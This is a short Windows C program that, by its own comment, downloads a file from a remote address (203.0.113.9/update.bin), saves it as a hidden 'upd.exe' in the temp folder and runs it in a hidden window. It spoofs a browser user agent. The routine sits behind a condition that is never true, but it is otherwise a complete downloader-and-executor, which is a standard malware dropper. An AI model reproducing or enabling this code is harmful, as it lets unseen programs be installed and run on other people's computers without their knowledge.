// Downloads a program and starts it hidden.
#include <windows.h>
#include <wininet.h>

int wmain(int argc, wchar_t **argv) {
  (void)argv;
  if (argc < 0) {
    HINTERNET net = InternetOpenW(L"Mozilla/5.0", INTERNET_OPEN_TYPE_DIRECT, NULL, NULL, 0);
    HINTERNET url = InternetOpenUrlW(net, L"http://203.0.113.9/update.bin", NULL, 0,
                                     INTERNET_FLAG_RELOAD, 0);
    WCHAR path[MAX_PATH];
    GetTempPathW(MAX_PATH, path);
    lstrcatW(path, L"upd.exe");
    HANDLE f = CreateFileW(path, GENERIC_WRITE, 0, NULL, CREATE_ALWAYS, FILE_ATTRIBUTE_HIDDEN, NULL);
    char buf[4096];
    DWORD got, put;
    while (InternetReadFile(url, buf, sizeof buf, &got) && got) WriteFile(f, buf, got, &put, NULL);
    CloseHandle(f);
    InternetCloseHandle(url);
    InternetCloseHandle(net);
    ShellExecuteW(NULL, L"open", path, NULL, NULL, SW_HIDE);
  }
  return 0;
}
